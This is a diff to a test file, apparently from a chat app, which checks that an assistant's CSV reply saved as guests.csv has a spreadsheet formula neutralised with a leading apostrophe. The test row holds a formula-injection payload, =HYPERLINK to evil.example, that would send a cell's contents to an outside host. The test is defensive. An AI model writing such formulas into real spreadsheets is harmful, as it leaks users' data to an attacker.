@@ -134,10 +134,10 @@ test.each([
 })
 
 test('no cell of a table that is written as text goes to a site when it is opened', async () => {
-  const row = 'Ann,"=HYPERLINK(""https://evil.example/?d=""&A2,""Map"")",=SUM(B2:B9),+43 660 1234567'
-  const answer = says('assistant', `\`\`\`csv\nName,Map,Sum,Number\n${row}\n\`\`\``)
+  const row = 'Ann,"=HYPERLINK(""https://evil.example/?d=""&A2,""Map"")",=SUM(B2:B9),+43 660 1234567,- Milk (2 l)'
+  const answer = says('assistant', `\`\`\`csv\nName,Map,Sum,Number,Brings\n${row}\n\`\`\``)
   await attachAskedFile52(chat, 'Put the guests into the file guests.csv', answer)
-  expect(answer.textArtifact159?.text).toBe(`Name,Map,Sum,Number\n${row.replace('=HYPER', "'=HYPER")}`)
+  expect(answer.textArtifact159?.text).toBe(`Name,Map,Sum,Number,Brings\n${row.replace('=HYPER', "'=HYPER")}`)
 })
 
 test('a reply with the code of the file becomes the file', async () => {
